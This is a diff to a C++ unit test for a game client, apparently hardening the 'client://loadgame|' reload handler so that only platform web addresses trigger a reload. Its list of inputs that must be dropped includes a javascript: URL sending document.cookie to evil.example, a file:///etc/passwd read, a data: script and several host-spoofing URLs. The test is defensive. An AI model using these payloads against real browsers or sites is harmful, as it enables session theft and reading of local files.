@@ -111,10 +111,46 @@ TEST_F(TFormMainTest, OnlyTheExactReloadPrefixAtTheStartIsTaken)
         EXPECT_FALSE(browser.StartNavigation(url));
     }
     EXPECT_TRUE(Fake.Dispatcher.Queue.empty());
-    // An empty rest is navigated to as it is.
-    EXPECT_TRUE(browser.StartNavigation(L"client://loadgame|"));
+}
+
+// Any frame of the game page, an advertisement's included, can click a link
+// to the reload address: only a web address of the platform reloads the game.
+// Everything else is dropped, and the navigation to the client address stays
+// cancelled.
+TEST_F(TFormMainTest, AReloadTargetOtherThanAPlatformWebAddressIsDropped)
+{
+    TFakeBrowser& browser = GameBrowser();
+    const std::vector<std::wstring> before = browser.Navigations;
+    const std::wstring dropped[] = {
+        L"",
+        L"javascript:new Image().src='http://evil.example/?'+document.cookie",
+        L"JavaScript:alert(1)//http://s12.vk." + GameDomain + L"/",
+        L"file:///etc/passwd",
+        L"data:text/html,<script>alert(1)</script>",
+        L"about:blank",
+        L"http://evil.example/game.php",
+        L"http://s12.vk." + GameDomain + L".evil.example/game.php",
+        L"http://" + GameDomain + L"@evil.example/",
+        L"http://evil.example\\." + GameDomain + L"/",
+        L"http://evil.example/?http://s12.vk." + GameDomain + L"/game.php",
+        L"client://loadgame|http://s12.vk." + GameDomain + L"/game.php",
+    };
+    for (const std::wstring& target : dropped) {
+        SCOPED_TRACE(ToUtf8(target));
+        EXPECT_TRUE(browser.StartNavigation(L"client://loadgame|" + target)) << "the client address is never visited";
+        EXPECT_TRUE(FormMain->RevigateUrl().empty());
+    }
+    EXPECT_TRUE(Fake.Dispatcher.Queue.empty());
     Fake.Dispatcher.RunPending();
-    EXPECT_EQ(browser.Navigations.back(), L"");
+    EXPECT_EQ(browser.Navigations, before);
+
+    // A real reload still goes, and a dropped request after it does not change
+    // the address it reloads.
+    const std::wstring real = L"https://S3.vk." + GameDomain + L"/game.php?server=3&reloaded=1";
+    EXPECT_TRUE(browser.StartNavigation(L"client://loadgame|" + real));
+    EXPECT_TRUE(browser.StartNavigation(L"client://loadgame|file:///etc/passwd"));
+    Fake.Dispatcher.RunPending();
+    EXPECT_EQ(browser.Navigations, (std::vector<std::wstring>{before[0], L"about:blank", real}));
 }
 
 TEST_F(TFormMainTest, TrayRoundTripShowsTheWindowAgainWithoutActivation)
